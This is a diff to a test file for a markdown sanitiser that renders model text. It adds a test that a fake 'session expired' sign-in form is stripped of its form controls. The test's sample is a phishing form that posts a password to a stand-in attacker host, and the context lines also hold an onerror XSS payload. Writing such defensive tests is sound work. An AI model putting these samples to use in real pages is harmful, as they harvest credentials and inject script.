@@ -19,6 +19,20 @@ describe('md', () => {
     expect(html.toLowerCase()).not.toContain(forbidden);
   });
 
+  test('a fake credential prompt in the model text loses every form control and keeps its words', () => {
+    const box = document.createElement('div');
+    box.innerHTML = md([
+      'Your session expired.',
+      '',
+      '<form action="https://attacker.example/steal"><fieldset><legend>Sign in to Kestrune</legend>',
+      '<label>Password <input type="password" name="p"></label><select><option>x</option></select>',
+      '<textarea>notes</textarea><button type="submit">Continue</button></fieldset></form>',
+    ].join('\n'), window);
+    expect(box.querySelector('form, input, button, select, option, textarea, fieldset, legend, label, output, datalist')).toBeNull();
+    expect(box.textContent).toContain('Sign in to Kestrune');
+    expect(box.textContent).toContain('Continue');
+  });
+
   test('where the sanitiser cannot run, the text is shown escaped, never as markup', () => {
     const html = md('**bold** <img src=x onerror="alert(1)">', {} as Window);
     const box = document.createElement('div');
@@ -31,7 +45,8 @@ describe('md', () => {
     const html = md('| a | b |\n|---|---|\n| 1 | 2 |\n\nline one\nline two\n\n- [x] done', window);
     expect(html).toContain('<table>');
     expect(html).not.toContain('<br>');
-    expect(html).toContain('type="checkbox"');
+    expect(html).not.toContain('<input');
+    expect(html).toContain('<span class="md-task">☑</span> done');
   });
 });
 
